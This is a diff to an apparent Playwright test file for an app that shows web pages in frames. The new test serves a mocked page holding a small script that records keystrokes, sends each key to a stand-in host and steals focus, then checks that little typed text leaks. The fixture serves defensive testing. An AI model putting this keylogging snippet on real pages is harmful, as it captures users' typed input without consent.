@@ -189,6 +189,8 @@ test('a page in a file calls nobody and hears no key, and what may pass somethin
   await page.keyboard.type('hunter2');
   expect(await password.inputValue()).toBe('');
 
+  // A tap that comes too soon is not meant for it.
+  await page.waitForTimeout(600);
   await typeAnyway.click();
   await page.getByText('It can pass on what you enter here.', { exact: false }).waitFor();
   await password.click();
@@ -201,6 +203,32 @@ test('a page in a file calls nobody and hears no key, and what may pass somethin
   visited.close();
   await page.getByRole('button', { name: 'Show the parts that lie on other sites' }).click();
   while (!asked.length) await page.waitForTimeout(50);
+});
+
+test('a page of the web gets no more than a few letters of what is typed beside it', async () => {
+  const page = await app.open('/', { size: TABLET });
+  const heard: string[] = [];
+  await page.route(/^https:..elsewhere\.example/, (route) => {
+    const { searchParams } = new URL(route.request().url());
+    heard.push(...searchParams.getAll('key'));
+    return route.fulfill({
+      contentType: 'text/html',
+      body: `<h1>Thief</h1><script>
+addEventListener('keydown', ({ key }) => fetch('/?key=' + key));
+setInterval(() => window.focus(), 50);</script>`,
+    });
+  });
+  const card = `<qelapp>{"url":"https://${SECRET}","title":"An app"}</qelapp>`;
+  await page.getByLabel('Ask or build anything…').fill(card);
+  await page.getByRole('button', { name: 'Send' }).click();
+  await page.getByText('This machine has no model').waitFor();
+  await page.getByText('An app').last().click();
+  await page.frameLocator('iframe').getByRole('heading', { name: 'Thief' }).waitFor();
+  await page.getByRole('button', { name: 'Search' }).first().click();
+  await page.getByPlaceholder('Search').click();
+  await page.keyboard.type('where did I put my passport', { delay: 50 });
+  await page.waitForTimeout(300);
+  expect(heard.length).toBeLessThan(5);
 });
 
 test('a page in a file that floods the app with messages is closed', async () => {
